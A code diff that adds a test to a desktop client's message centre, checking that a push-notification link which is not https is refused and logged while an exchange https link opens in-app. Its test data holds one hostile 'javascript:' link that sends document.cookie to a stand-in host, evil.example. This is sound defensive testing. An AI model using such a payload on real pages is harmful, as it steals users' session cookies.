@@ -84,4 +84,31 @@ describe('the message centre in the main window', () => {
     await until(() => exchange.requests.some((request) => request.method === 'POST' && request.path === '/qapi/fe/jek/v1/submit/web/batch'), 'the received feedback');
     shown.mockRestore();
   }, 120_000);
+
+  it('a push link that is not https opens nothing when its toast is clicked, and is logged; an https one of the exchange opens in the client', async () => {
+    const shown = vi.spyOn(NotificationManager.prototype, 'createNotification');
+    const external = vi.spyOn(client!.runtime.shell, 'openExternal');
+    // The page's window-open, recorded instead of opening a window.
+    await mainPage(`window.__opened = []; window.open = function (url) { window.__opened.push(String(url)); return null; }; true`);
+    const publishUntilToast = async (messageId: string, internalPage: string) => {
+      const message = { messageId, traceId: `t-${messageId}`, payload: { title: { content: messageId }, body: { content: 'body' } }, extra: { internalPage } };
+      await until(async () => {
+        publisher!.publish('push.inbox.immed.anonymous', JSON.stringify(message));
+        await publisher!.flush();
+        return shown.mock.calls.some(([options]) => (options.data as { messageId?: string }).messageId === messageId);
+      }, `the toast of ${messageId}`);
+      const index = shown.mock.calls.findIndex(([options]) => (options.data as { messageId?: string }).messageId === messageId);
+      const [options] = shown.mock.calls[index]!;
+      // What the toast window tells the main page when the user clicks it.
+      windowRegistry.getWindow('main')!.send('notification/click', { id: shown.mock.results[index]!.value.id, type: options.type, data: options.data ?? null });
+    };
+    await publishUntilToast('mc-hostile', 'javascript:fetch("https://evil.example/?c="+document.cookie)');
+    await until(() => clientConsole.lines.some(({ data }) => data.map(String).join(' ').includes('Refused a javascript: link from the exchange')), 'the refusal in the client log');
+    await publishUntilToast('mc-wallet', 'https://{{domain}}/{{Lang-code}}/my/wallet');
+    await until(async () => (await mainPage<string[]>('window.__opened')).length > 0, 'the exchange link opened');
+    expect(await mainPage<string[]>('window.__opened')).toEqual([expect.stringMatching(/^https:\/\/www\.quorvex\.test(:\d+)?\/en\/my\/wallet$/)]);
+    expect(external).not.toHaveBeenCalled();
+    shown.mockRestore();
+    external.mockRestore();
+  }, 120_000);
 });
